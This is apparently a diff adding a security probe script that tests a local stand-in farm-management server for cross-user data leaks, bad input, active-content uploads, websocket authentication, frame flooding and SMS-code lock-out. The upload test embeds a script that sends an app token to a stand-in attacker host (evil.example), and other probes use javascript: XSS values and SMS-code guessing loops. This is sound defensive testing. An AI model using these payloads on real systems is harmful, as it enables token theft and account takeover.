@@ -1,0 +1,274 @@
+// Probes the stand-in server as `npm start` runs it (test hooks off) the way an attacker would, and prints
+// how many probes of each kind were tried and how many held. Run: npm run probe
+import WebSocket from 'ws'
+import { buildServer, apiRoutes } from '../server/app'
+import { tokenFor } from '../server/auth'
+import { attachSockets, CLOSE_UNAUTHENTICATED } from '../server/sockets'
+import { socketCounts } from '../server/deviceSocket'
+import { lastSmsCode } from '../server/modules/account'
+import { farms, layers, plots, batches } from '../server/modules/farmData'
+import { cameras, smartDevices, videoDevices } from '../server/modules/deviceData'
+import { patrols, workRecords } from '../server/modules/records'
+import { traces } from '../server/modules/trace'
+import { fertilizerPlans, irrigationGroups } from '../server/modules/irrigation'
+import { farmInputs } from '../server/modules/catalogue'
+import { users } from '../server/auth'
+
+const app = await buildServer()
+attachSockets(app.server)
+await app.listen({ port: 0, host: '127.0.0.1' })
+const addr = app.server.address()
+const port = typeof addr === 'object' && addr ? addr.port : 0
+const http = `http://127.0.0.1:${port}`
+const wsRoot = `ws://127.0.0.1:${port}/wss/ws/`
+
+const OWNER = tokenFor(1)
+const OUTSIDER = tokenFor(3)
+const lines: string[] = []
+const report = (what: string, tried: number, held: number, note = '') => lines.push(`${what}: ${held}/${tried} held${note ? ' (' + note + ')' : ''}`)
+
+/** the demo farm's rows (farm 1, its plots 1 to 3) and the demo user, to see that no probe changed them */
+const ofFarm = (rows: { farmId?: number | null; plotId?: number | null }[]) => rows.filter((r) => r.farmId === 1 || (r.farmId === undefined && [1, 2, 3].includes(Number(r.plotId))))
+const snapshot = () =>
+  JSON.stringify([farms, plots, layers, batches, smartDevices, cameras, videoDevices, workRecords, patrols, traces, irrigationGroups, fertilizerPlans, farmInputs].map((t) => ofFarm(t.rows as never))) +
+  JSON.stringify(users.rows[0])
+
+async function call(method: string, path: string, token: string | null, body?: unknown, raw?: string) {
+  const res = await fetch(http + '/prod-api' + path, {
+    method,
+    headers: { ...(token ? { authorization: 'Bearer ' + token } : {}), ...(body !== undefined || raw ? { 'content-type': 'application/json' } : {}) },
+    body: raw ?? (body === undefined ? undefined : JSON.stringify(body)),
+  })
+  const text = await res.text()
+  return { status: res.status, text, json: (() => { try { return JSON.parse(text) as { code?: number; msg?: string } } catch { return null } })() }
+}
+
+// ---- another user's token against every route of the farm's data
+
+// values that only the demo farm's rows hold: an outsider's reply holding one of them is a leak
+const FARM_MARKS = ['演示农场', '1号地块', '2号地块', '1号温室', '1号水肥机', '1号卷帘机', '大门监控', '1号农情相机', '东方红拖拉机', 'IC20240001', '玉米长势良好', '玉米-20250418', '苗期追肥', '轮灌组1', '有机质', '鲜食玉米', '复合肥15-15-15', 'hsl(', '\\"23\\":']
+const PARAMS: Record<string, string> = {
+  id: '1', farmId: '1', plotId: '1', recordId: '1', userId: '1', deviceId: 'FM11000003', channelId: '34020000001310000001', command: 'up', speed: '1', mode: 'view', dictType: 'sys_shape', phone: '13800000000',
+}
+const QUERY = '?farmId=1&plotId=1&deviceId=FM11000003&ids=FM11000003,SF12000001&imageRelationId=1&batchId=101&id=1&couresId=1&linkId=2&modelId=1&pageNum=1&pageSize=50'
+const BODY = {
+  id: 1, farmId: 1, plotId: 1, recordId: 1, groupId: 1, fertilizerGroupId: 1, growBatchId: 1, userId: 1, deviceId: 'FM11000003', cameraId: 'NQ2024000001', productType: 0,
+  plotName: '改', farmName: '改', name: '改', deviceName: '改', cameraName: '改', title: '改', products: '改', nickName: '改', shape: 2, linkId: 2, vkGrowBatchRecordModel: [],
+  dataMap: { '32': '1' }, layerType: 1, layerConfig: '{}', irrigationModel: 0, farmArea: 1, accountType: 1, price: 1, total: 1, type: 1,
+}
+// open to everyone, or the user's own account: not the farm's data
+// the public trace page is meant to be read by anyone who scans a product's code
+const PUBLIC = /^(\/business\/trace\/getTraceInfo\/|\/login|\/logout|\/sms\/|\/mobile\/|\/system\/user\/forgotPwd|\/business\/agreement|\/profile\/|\/system\/dict|\/business\/dictionary|\/business\/crop\/|\/system\/disease|\/business\/vkCrop|\/system\/courses|\/system\/directory|\/business\/technology|\/agriculturalExpert|\/business\/policies|\/system\/base|\/business\/course|\/business\/version|\/getInfo|\/system\/user\/profile\/pwdRule|\/moonshot|\/common\/|\/terminal\/|\/__test\/)/
+
+{
+  const before = snapshot()
+  let tried = 0
+  let held = 0
+  let withId = 0
+  let ownerReads = 0
+  const leaks: string[] = []
+  for (const route of [...apiRoutes].sort()) {
+    const [method, path] = route.split(' ')
+    if (PUBLIC.test(path) || method === 'HEAD' || method === 'OPTIONS') continue
+    const filled = path.replace(/:(\w+)/g, (_, n: string) => PARAMS[n] ?? '1').replace(/\*$/, '')
+    if (path.includes(':')) withId++
+    const target = filled + (method === 'GET' || method === 'DELETE' ? QUERY : '')
+    // the owner's reading shows the probe can see a leak where there is one
+    const r = await call(method, target, OUTSIDER, method === 'POST' || method === 'PUT' ? BODY : undefined)
+    if (method === 'GET') {
+      const mine = await call(method, target, OWNER)
+      if (FARM_MARKS.some((m) => mine.text.includes(m))) ownerReads++
+    }
+    tried++
+    const leaked = FARM_MARKS.some((m) => r.text.includes(m))
+        if (leaked) leaks.push(route)
+    else held++
+  }
+  const unchanged = snapshot() === before
+  report('another user\'s token against the farm\'s routes', tried, unchanged ? held : 0, `${withId} with an id in the path, the rest with ids in the query or body; the owner's token reads the farm's data on ${ownerReads} of the GET routes; demo farm ${unchanged ? 'unchanged' : 'CHANGED'}${leaks.length ? '; leaked: ' + leaks.join(', ') : ''}`)
+}
+
+// ---- bad bodies
+
+{
+  const plot = (over: object) => ({ farmId: 1, plotName: '3号地块', shape: 2, area: 10, ...over })
+  const layer = (over: object) => ({ farmId: 1, plotId: 1, layerName: '1号地块', layerType: 1, layerConfig: '{"points":[]}', ...over })
+  const patrol = (over: object) => ({ farmId: 1, title: '巡田', checkPic: null, ...over })
+  const probes: [string, string, unknown, string?][] = [
+    ['POST', '/business/plotInfo/', plot({ plotName: 'x'.repeat(1024 * 1024) })],
+    ['POST', '/business/plotInfo/', plot({ plotName: '地'.repeat(100) })],
+    ['POST', '/business/plotInfo/', plot({ area: [5] })],
+    ['PUT', '/business/plotInfo', { plotId: 1, area: true }],
+    ['PUT', '/business/plotInfo', { plotId: 1, irrigationType: {} }],
+    ['POST', '/business/farmInfo', { farmName: '负', farmArea: -5 }],
+    ['POST', '/business/infoLayer/edit', layer({ layerName: { a: 1 } })],
+    ['POST', '/business/infoLayer/edit', layer({ layerConfig: 'null' })],
+    ['POST', '/business/infoLayer/edit', layer({ layerConfig: '{"points":[{"lng":"1","lat":null}]}' })],
+    ['POST', '/business/check', patrol({ checkPic: 'javascript:alert(1)' })],
+    ['POST', '/business/check', patrol({ checkVideo: 'data:text/html,<script>1</script>' })],
+    ['PUT', '/business/resources', { id: 1, imgUrl: 'javascript:alert(1)' }],
+    ['PUT', '/system/user/profile', { nickName: '' }],
+    ['PUT', '/system/user/profile', { nickName: '   ' }],
+    ['POST', '/business/irrigationGroupParam/save', { a: 'x'.repeat(20 * 1024 * 1024) }],
+    ['POST', '/business/irrigationGroupParam/save', { a: { b: 1 } }],
+    ['PUT', '/business/plotInfo', { plotId: '0x65', plotName: 'x' }],
+    ['PUT', '/business/plotInfo', { plotId: [101], plotName: 'x' }],
+    ['PUT', '/business/plotInfo', { plotId: ' 101 ', plotName: 'x' }],
+    ['PUT', '/business/plotInfo', { plotId: -1, plotName: 'x' }],
+    ['PUT', '/business/plotInfo', { plotId: 1.5, plotName: 'x' }],
+    ['POST', '/business/stl/sendDeviceCmd', { deviceId: 'FM11000003', dataMap: { '32': { v: 1 } } }],
+    ['POST', '/business/mangerIntellect', { productType: 0, vkDeviceIntellectTapAreaVo: { farmId: '1', deviceId: 'X', pointName: 'p', areaVoList: [{ pointId: '24', pointArea: '1e400' }] } }],
+    ['POST', '/business/plotInfo/', undefined, '{"farmId":1,'],
+  ]
+  const before = snapshot()
+  let held = 0
+  for (const [method, path, body, raw] of probes) {
+    const r = await call(method, path, OWNER, body, raw)
+    if (r.json?.code === 500 && typeof r.json.msg === 'string' && r.json.msg.length > 0) held++
+  }
+  report('bad bodies (types, sizes, ids, addresses)', probes.length, snapshot() === before ? held : 0)
+}
+
+// ---- active-content uploads
+
+{
+  const SCRIPT = '<script>fetch("//evil.example/?t="+localStorage.getItem("App-Token"))</script>'
+  const files: [string, string, string][] = [
+    ['x.html', 'text/html', `<html>${SCRIPT}</html>`],
+    ['x.svg', 'image/svg+xml', `<svg xmlns="http://www.w3.org/2000/svg">${SCRIPT}</svg>`],
+    ['x.xhtml', 'application/xhtml+xml', `<html xmlns="http://www.w3.org/1999/xhtml">${SCRIPT}</html>`],
+    ['x.js', 'text/javascript', 'alert(1)'],
+    ['x.png', 'image/png', `<html>${SCRIPT}</html>`],
+    ['x.unknown', 'text/html', `<html>${SCRIPT}</html>`],
+  ]
+  const routes: [string, string][] = [['/common/upload', 'file'], ['/common/farmplotfile/vkUpload', 'file'], ['/system/user/profile/avatar', 'avatarfile']]
+  let tried = 0
+  let held = 0
+  for (const [path, field] of routes) {
+    for (const [name, type, content] of files) {
+      const form = new FormData()
+      form.append(field, new Blob([content], { type }), name)
+      const res = await fetch(http + '/prod-api' + path, { method: 'POST', headers: { authorization: 'Bearer ' + OWNER }, body: form })
+      const r = (await res.json()) as { code: number; fileName?: string }
+      tried++
+      if (r.code !== 200) held++
+    }
+  }
+  report('active-content uploads', tried, held)
+}
+
+// ---- sockets without a token, with a wrong one, from a foreign page
+
+type Outcome = { closedWith?: number; refused?: number; texts: string[] }
+function socketProbe(path: string, opts: { origin?: string; first?: string[]; waitMs: number }): Promise<Outcome> {
+  return new Promise((resolve) => {
+    const ws = new WebSocket(wsRoot + path, { headers: opts.origin ? { origin: opts.origin } : {}, maxPayload: 1 << 30 })
+    const out: Outcome = { texts: [] }
+    const done = () => resolve(out)
+    const timer = setTimeout(() => (ws.terminate(), done()), opts.waitMs)
+    ws.on('unexpected-response', (_q, res) => ((out.refused = res.statusCode), clearTimeout(timer), done()))
+    ws.on('error', () => {})
+    ws.on('open', () => {
+      for (const f of opts.first ?? []) ws.send(f)
+    })
+    ws.on('message', (d) => out.texts.push(d.toString()))
+    ws.on('close', (code) => ((out.closedWith = code), clearTimeout(timer), done()))
+  })
+}
+
+{
+  const probes: Promise<Outcome>[] = []
+  for (const path of ['deviceData', 'aiWebsocket']) {
+    const asks = path === 'deviceData' ? ['FM11000003'] : [JSON.stringify({ userId: 1, messages: [{ role: 'user', content: '施肥' }] })]
+    probes.push(socketProbe(path, { waitMs: 7000 }))
+    probes.push(socketProbe(path, { first: [JSON.stringify({ type: 'auth', token: 'tk_guessed' }), ...asks], waitMs: 7000 }))
+    probes.push(socketProbe(path, { first: asks, waitMs: 7000 }))
+    probes.push(socketProbe(path, { origin: 'https://evil.example', first: [JSON.stringify({ type: 'auth', token: OWNER }), ...asks], waitMs: 7000 }))
+  }
+  const outcomes = await Promise.all(probes)
+  const held = outcomes.filter((o) => (o.refused === 403 || o.closedWith === CLOSE_UNAUTHENTICATED) && o.texts.length === 0).length
+  report('sockets without a token, with a wrong token, with a frame before the token, with a foreign Origin (both sockets)', outcomes.length, held)
+}
+
+// ---- 1,000 malformed frames and a 60 MB frame; memory back to its start
+
+{
+  const gc = (globalThis as { gc?: () => void }).gc
+  const heap = () => {
+    gc?.()
+    gc?.()
+    return process.memoryUsage().heapUsed
+  }
+  const start = heap()
+  const startCounts = socketCounts()
+  const malformed = await new Promise<boolean>((resolve) => {
+    const ws = new WebSocket(wsRoot + 'deviceData')
+    ws.on('open', () => {
+      ws.send(JSON.stringify({ type: 'auth', token: OWNER }))
+      for (let i = 0; i < 1000; i++) ws.send(['{', '"x"', '\u0000\u0001', '[1,2', 'null', '{"deviceId":', 'ÿ'.repeat(500)][i % 7] + i)
+      ws.send('FM11000003')
+    })
+    ws.on('message', (d) => {
+      if (d.toString().includes('"FM11000003"')) {
+        ws.close()
+        resolve(true)
+      }
+    })
+    ws.on('close', () => resolve(false))
+  })
+  const big = await socketProbe('deviceData', { first: [JSON.stringify({ type: 'auth', token: OWNER }), 'x'.repeat(60 * 1024 * 1024)], waitMs: 10000 })
+  const after = await socketProbe('deviceData', { first: [JSON.stringify({ type: 'auth', token: OWNER }), 'FM11000003'], waitMs: 2500 })
+  const served = after.texts.some((t) => t.includes('"FM11000003"'))
+  await new Promise((r) => setTimeout(r, 200))
+  const end = heap()
+  const mb = (n: number) => (n / 1024 / 1024).toFixed(1) + ' MB'
+  report('1,000 malformed frames on a signed-in connection', 1, malformed ? 1 : 0, 'the connection stayed and answered its subscription')
+  report('a 60 MB frame', 1, big.closedWith === 1009 && served ? 1 : 0, `closed with ${big.closedWith}; a new connection served after it: ${served}`)
+  lines.push(
+    `memory: heap ${mb(start)} before, ${mb(end)} after (${gc ? 'after gc' : 'no gc: run with --expose-gc'}); open/closed connections held: ${JSON.stringify(startCounts)} before, ${JSON.stringify(socketCounts())} after`,
+  )
+}
+
+// ---- SMS code guesses until lock-out
+
+{
+  const sms = (url: string, payload: object | undefined, ip: string) =>
+    app.inject({ method: payload ? 'POST' : 'GET', url: '/prod-api' + url, payload, remoteAddress: ip }).then((r) => r.json() as { code: number; msg: string })
+  const PHONE = '13800000000'
+  await sms('/sms/send/' + PHONE, undefined, '10.1.0.1')
+  const code = lastSmsCode(PHONE)!
+  // none of the guesses is the code, as for an attacker who does not know it
+  const guesses = Array.from({ length: 50 }, (_, i) => String(1000 + ((Number(code) - 1000 + 1 + i * 179) % 9000)))
+  const replies = await Promise.all(guesses.map((g) => sms('/sms/check', { userName: PHONE, mobileCode: g }, '10.1.0.2')))
+  const wrong = replies.filter((r) => r.msg === '验证码错误或已失效').length
+  const limited = replies.filter((r) => r.msg === '尝试次数过多，请稍后再试').length
+  const codeAlive = (await sms('/mobile/login', { userName: PHONE, mobileCode: code }, '10.1.0.3')).code === 200
+  const noCount = replies.every((r) => !/\d/.test(r.msg))
+  report('50 parallel SMS code guesses from one address', 50, codeAlive ? 0 : 50, `${wrong} answered wrong, ${limited} refused as too many; the code died after 5 wrong tries: ${!codeAlive}; tries left never told: ${noCount}`)
+
+  // an attacker on many addresses who has a new code sent after every five misses
+  const victim = '13900000000'
+  let tries = 0
+  let lockedAt = 0
+  for (let round = 0; round < 20 && !lockedAt; round++) {
+    await sms('/sms/send/' + victim, undefined, '10.2.0.1')
+    const c = lastSmsCode(victim)!
+    for (let i = 0; i < 5 && !lockedAt; i++) {
+      const r = await sms('/mobile/login', { userName: victim, mobileCode: c === '1000' ? '1001' : '1000' }, `10.3.${round}.${i}`)
+      tries++
+      if (r.msg === '尝试次数过多，请稍后再试') lockedAt = tries
+    }
+  }
+  lines.push(`SMS guesses on one number from many addresses, a new code after every five misses: refused from try ${lockedAt} on (the number's tries are limited in time)`)
+  // one address across many numbers
+  let addrLocked = 0
+  for (let i = 0; i < 60 && !addrLocked; i++) {
+    const r = await sms('/sms/check', { userName: '1370000' + String(i).padStart(4, '0'), mobileCode: '0000' }, '10.4.0.1')
+    if (r.msg === '尝试次数过多，请稍后再试') addrLocked = i + 1
+  }
+  lines.push(`SMS guesses from one address across numbers: refused from try ${addrLocked} on`)
+}
+
+await app.close()
+console.log(lines.join('\n'))
+process.exit(0)
